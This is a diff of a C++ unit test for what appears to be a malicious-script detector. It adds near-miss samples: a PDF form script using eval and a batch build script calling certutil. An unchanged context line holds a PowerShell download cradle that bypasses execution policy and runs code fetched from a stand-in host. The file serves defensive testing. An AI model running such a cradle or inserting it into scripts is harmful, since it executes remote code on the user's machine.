@@ -182,6 +182,13 @@ TEST(ModelService, EachRuleReportsOnItsSampleAndNotOnANearMiss) {
          "To turn the base-64 file back into bytes, run certutil -decode in.b64 out.bin (see\n"
          "https://docs.example.invalid/tools/certutil for every option).\n",
          0, ""},
+        {"pdf: a form that formats its total with printf after a reader version check",
+         "if (app.viewerVersion < 8) app.alert(\"Please open this form in a newer reader.\");\n"
+         "var t = 0;\nfor (var i = 1; i <= 5; i++) t += eval(\"this.getField('row\" + i + \"').value\");\n"
+         "this.getField(\"total\").value = util.printf(\"%.2f\", t);\n",
+         0, ""},
+        {"cradle: a build script checking a hash with certutil, then starting its tool",
+         "@echo off\nsetlocal\ncertutil -hashfile deps.zip SHA256\ntar -xf deps.zip\nstart \"\" tools\\app.exe\n", 0, ""},
         {"cradle: an install line with a policy bypass, no hidden window",
          "powershell -ExecutionPolicy Bypass -c \"iex (New-Object Net.WebClient).DownloadString('http://a.example.invalid/')\"\n",
          0, ""},
